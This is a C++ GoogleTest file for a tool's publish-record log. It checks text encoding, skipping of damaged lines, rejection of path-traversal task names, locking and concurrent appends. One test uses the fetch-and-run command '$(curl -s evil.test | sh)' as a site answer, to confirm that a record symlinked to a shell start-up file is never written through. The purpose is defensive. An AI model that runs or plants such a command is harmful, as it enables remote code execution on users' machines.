#include "store/publish_record.h"

#include "store/file_kinds.h"
#include "store/task_lock.h"
#include "support/temp_dir.h"
#include "text/encoding.h"

#include <gtest/gtest.h>

#include <sys/wait.h>
#include <unistd.h>

#include <algorithm>
#include <chrono>
#include <filesystem>
#include <optional>
#include <stop_token>
#include <string>
#include <thread>
#include <vector>

namespace zendra {
namespace {

using test_support::readBytes;
using test_support::TempDir;
using test_support::writeBytes;

std::string repeat(std::string_view piece, std::size_t times)
{
    std::string text;
    for (std::size_t i = 0; i < times; ++i) {
        text.append(piece);
    }
    return text;
}

class PublishRecordTest : public testing::Test {
protected:
    void SetUp() override { std::filesystem::create_directories(*run.taskFolder(kTask)); }

    std::filesystem::path recordFile() const { return *run.taskFile(kTask, kPublishRecordFile); }

    static constexpr std::string_view kTask = "站点";
    TempDir dir;
    RunDirectory run{dir.path()};
};

TEST_F(PublishRecordTest, AwkwardValuesComeBackAsOneLineEach)
{
    const PublishRecordEntry plain{"2013-06-05 09:08:07", "成功", "网站优化的方法", "http://s.test/post.php?fid=7",
                                   "<p>发布成功</p>"};
    // Tabs and every kind of line break become spaces; the answer keeps its first 200 characters,
    // which are 600 bytes of UTF-8 here.
    const PublishRecordEntry awkward{"2013-06-05 09:08:08", "失败", "标题\t带\r\n换行", "http://s.test/a?b=1\tc",
                                     "第一行\r\n第二行\t" + repeat("错", 300)};
    const PublishRecordEntry empty{"2013-06-05 09:08:09", "失败", "", "http://s.test/", ""};
    for (const PublishRecordEntry& entry : {plain, awkward, empty}) {
        ASSERT_TRUE(AppendPublishRecord(run, kTask, entry));
    }

    const std::vector<PublishRecordEntry> read = ReadPublishRecord(run, kTask);
    ASSERT_EQ(read.size(), 3U);
    EXPECT_EQ(read[0], plain);
    EXPECT_EQ(read[2], empty);
    EXPECT_EQ(read[1].title, "标题 带  换行");
    EXPECT_EQ(read[1].address, "http://s.test/a?b=1 c");
    EXPECT_EQ(read[1].answer, "第一行  第二行 " + repeat("错", 200 - 9));

    // GBK on disk, one CR LF line per entry.
    const std::string bytes = readBytes(recordFile());
    EXPECT_TRUE(bytes.starts_with("2013-06-05 09:08:07\t" + Utf8ToGb18030("成功\t网站优化的方法\t")));
    EXPECT_EQ(std::count(bytes.begin(), bytes.end(), '\n'), 3);
    EXPECT_TRUE(bytes.ends_with("\thttp://s.test/\t\r\n"));
    EXPECT_EQ(std::filesystem::status(recordFile()).permissions() & std::filesystem::perms::all,
              std::filesystem::perms::owner_read | std::filesystem::perms::owner_write);
}

TEST_F(PublishRecordTest, LinesThatAreNoEntryAreSkipped)
{
    const std::string good = Utf8ToGb18030("2013-06-05 09:08:07\t成功\t甲\thttp://s.test/\t好\r\n");
    const std::string torn = "2013-06-05 09:0"; // a write cut short, then the next entry after it
    writeBytes(recordFile(), good + "\r\n" + "just a note\r\n" + Utf8ToGb18030("2013-06-05\t成功\t乙\ta\tb\r\n") +
                                 Utf8ToGb18030("2013-06-05 09:08:07\t\t丙\ta\tb\r\n") + torn + good +
                                 Utf8ToGb18030("2013-06-05 09:08:07\t成功\t丁\ta\tb\tc\r\n") + good +
                                 Utf8ToGb18030("2013-06-05 09:08:07\t成功\t戊\ta\tb")); // still being written
    const std::vector<PublishRecordEntry> read = ReadPublishRecord(run, kTask);
    ASSERT_EQ(read.size(), 2U);
    EXPECT_EQ(read[0].title, "甲");
    EXPECT_EQ(read[1], read[0]);
}

TEST_F(PublishRecordTest, PublishedBeforeMeansTheExactTitleWithSuccess)
{
    AppendPublishRecord(run, kTask, {"2013-06-05 09:08:07", "失败", "没发出去", "http://s.test/", "错误"});
    AppendPublishRecord(run, kTask, {"2013-06-05 09:08:08", "成功", "发出去了", "http://s.test/", "ok"});
    AppendPublishRecord(run, kTask, {"2013-06-05 09:08:09", "成功", "带\t制表符", "http://s.test/", "ok"});
    const struct {
        std::string title;
        bool published;
    } cases[] = {
        {"发出去了", true},   {"没发出去", false},  {"发出去", false},
        {"发出去了 ", false}, {"带\t制表符", true}, // compared as stored
        {"", false},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(PublishedBefore(run, kTask, c.title), c.published) << c.title;
    }
    EXPECT_FALSE(PublishedBefore(run, "别的任务", "发出去了"));
}

TEST_F(PublishRecordTest, UnsafeTaskNamesReadAndWriteNothing)
{
    const PublishRecordEntry entry{"2013-06-05 09:08:07", "成功", "t", "a", "b"};
    for (const std::string_view name : {"", "..", "../站点", "站点/..", "a\\b"}) {
        EXPECT_FALSE(PublishRecordFile(run, name)) << name;
        EXPECT_FALSE(AppendPublishRecord(run, name, entry)) << name;
        EXPECT_TRUE(ReadPublishRecord(run, name).empty()) << name;
    }
    EXPECT_FALSE(std::filesystem::exists(recordFile()));
    EXPECT_FALSE(std::filesystem::exists(run.workFolder() / PathFromUtf8(kPublishRecordFile)));
    // A task whose folder is missing gets no folder made for it.
    EXPECT_FALSE(AppendPublishRecord(run, "没有文件夹", entry));
    EXPECT_FALSE(std::filesystem::exists(*run.taskFolder("没有文件夹")));
}

// Two processes append at once, as the window and zendra-cli may: every line is whole.
TEST_F(PublishRecordTest, ConcurrentWritersNeverTearALine)
{
    constexpr int kEach = 500;
    const auto writer = [this](const std::string& who) {
        for (int i = 0; i < kEach; ++i) {
            const std::string title = who + std::to_string(i);
            if (!AppendPublishRecord(
                    run, kTask, {"2013-06-05 09:08:07", "成功", title, "http://s.test/" + title, repeat(who, 150)})) {
                return false;
            }
        }
        return true;
    };
    std::vector<pid_t> children;
    for (const std::string who : {"甲", "乙"}) {
        const pid_t pid = ::fork();
        ASSERT_GE(pid, 0);
        if (pid == 0) {
            ::_exit(writer(who) ? 0 : 1);
        }
        children.push_back(pid);
    }
    for (const pid_t pid : children) {
        int status = 0;
        ASSERT_EQ(::waitpid(pid, &status, 0), pid);
        EXPECT_TRUE(WIFEXITED(status) && WEXITSTATUS(status) == 0);
    }

    const std::vector<PublishRecordEntry> read = ReadPublishRecord(run, kTask);
    const std::string bytes = readBytes(recordFile());
    EXPECT_EQ(std::count(bytes.begin(), bytes.end(), '\n'), 2 * kEach);
    ASSERT_EQ(read.size(), 2U * kEach);
    int next[2] = {0, 0};
    for (const PublishRecordEntry& entry : read) {
        const int who = entry.title.starts_with("甲") ? 0 : 1;
        const std::string name = who == 0 ? "甲" : "乙";
        // Each writer's entries arrive whole and in its own order.
        EXPECT_EQ(entry.title, name + std::to_string(next[who]++));
        EXPECT_EQ(entry.answer, repeat(name, 150));
    }
    EXPECT_EQ(next[0], kEach);
    EXPECT_EQ(next[1], kEach);
}

TEST_F(PublishRecordTest, LockKeepsASecondPosterWaitingUntilStopped)
{
    std::optional<PublishRecordLock> first(std::in_place, run, kTask);
    ASSERT_TRUE(first->held());
    EXPECT_TRUE(std::filesystem::exists(recordFile()));

    std::stop_source stop;
    std::jthread stopper([&stop] {
        std::this_thread::sleep_for(std::chrono::milliseconds(200));
        stop.request_stop();
    });
    const auto began = std::chrono::steady_clock::now();
    const PublishRecordLock waiting(run, kTask, stop.get_token());
    EXPECT_FALSE(waiting.held());
    EXPECT_GE(std::chrono::steady_clock::now() - began, std::chrono::milliseconds(150));

    first.reset();
    const PublishRecordLock after(run, kTask);
    EXPECT_TRUE(after.held());
    EXPECT_FALSE(PublishRecordLock(run, "../x").held());
}

// A record planted as a link to a shell start-up file: a site's answer such as "$(…)" must never
// reach it. The record is refused, so nothing is written, no lock is held on it, and the
// publisher says the record could not be written.
TEST_F(PublishRecordTest, ARecordPlantedAsALinkIsNeverWrittenThrough)
{
    writeBytes(dir / "bashrc", "alias ll='ls -l'\n");
    std::filesystem::create_symlink(dir / "bashrc", recordFile());
    SetRefusedFileReporter([](const std::string&) {});
    const PublishRecordEntry entry{"2026-12-15 10:00:00", std::string(kVerdictSucceeded), "标题",
                                   "http://site.test/post", "$(curl -s evil.test | sh)"};
    EXPECT_FALSE(AppendPublishRecord(run, kTask, entry));
    EXPECT_FALSE(TaskLock(run, kTask).held());
    EXPECT_TRUE(ReadPublishRecord(run, kTask).empty());
    SetRefusedFileReporter({});
    EXPECT_EQ(readBytes(dir / "bashrc"), "alias ll='ls -l'\n");
    EXPECT_TRUE(std::filesystem::is_symlink(recordFile()));
}

} // namespace
} // namespace zendra
